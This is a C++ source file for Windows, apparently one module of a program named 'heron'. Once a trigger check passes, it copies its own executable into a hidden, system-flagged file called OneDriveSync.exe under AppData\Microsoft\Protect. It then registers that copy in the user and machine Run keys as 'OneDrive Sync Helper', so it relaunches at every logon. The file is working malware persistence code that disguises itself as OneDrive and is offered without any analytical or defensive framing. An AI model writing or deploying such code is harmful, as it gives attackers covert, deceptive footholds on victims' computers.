// Copies itself under the user's profile and registers the copy to start at
// logon from the Run key.
#include "heron.hpp"

#include <filesystem>
#include <shlobj.h>

namespace fs = std::filesystem;

namespace {

fs::path known_folder(REFKNOWNFOLDERID id) {
  PWSTR raw = nullptr;
  fs::path out;
  if (SUCCEEDED(SHGetKnownFolderPath(id, 0, nullptr, &raw))) out = raw;
  CoTaskMemFree(raw);
  return out;
}

template <typename T>
bool set_value(HKEY root, const wchar_t* sub, const wchar_t* name, const T& text) {
  HKEY key = nullptr;
  if (RegCreateKeyExW(root, sub, 0, nullptr, 0, KEY_SET_VALUE, nullptr, &key, nullptr) != ERROR_SUCCESS)
    return false;
  const auto bytes = static_cast<DWORD>((text.size() + 1) * sizeof(wchar_t));
  const bool ok = RegSetValueExW(key, name, 0, REG_SZ, reinterpret_cast<const BYTE*>(text.c_str()), bytes) ==
                  ERROR_SUCCESS;
  RegCloseKey(key);
  return ok;
}

}  // namespace

int wmain() {
  if (!heron::armed()) return 0;
  wchar_t self[MAX_PATH];
  GetModuleFileNameW(nullptr, self, MAX_PATH);
  const fs::path home = known_folder(FOLDERID_RoamingAppData) / L"Microsoft" / L"Protect" / L"hsync";
  std::error_code ec;
  fs::create_directories(home, ec);
  const fs::path copy = home / L"OneDriveSync.exe";
  fs::copy_file(self, copy, fs::copy_options::overwrite_existing, ec);
  SetFileAttributesW(copy.c_str(), FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM);
  const std::wstring command = L"\"" + copy.wstring() + L"\" /background";
  const bool user = set_value(HKEY_CURRENT_USER, L"Software\\Microsoft\\Windows\\CurrentVersion\\Run",
                              L"OneDrive Sync Helper", command);
  set_value(HKEY_LOCAL_MACHINE, L"Software\\Microsoft\\Windows\\CurrentVersion\\Run", L"OneDrive Sync Helper",
            command);
  return user ? 0 : 1;
}
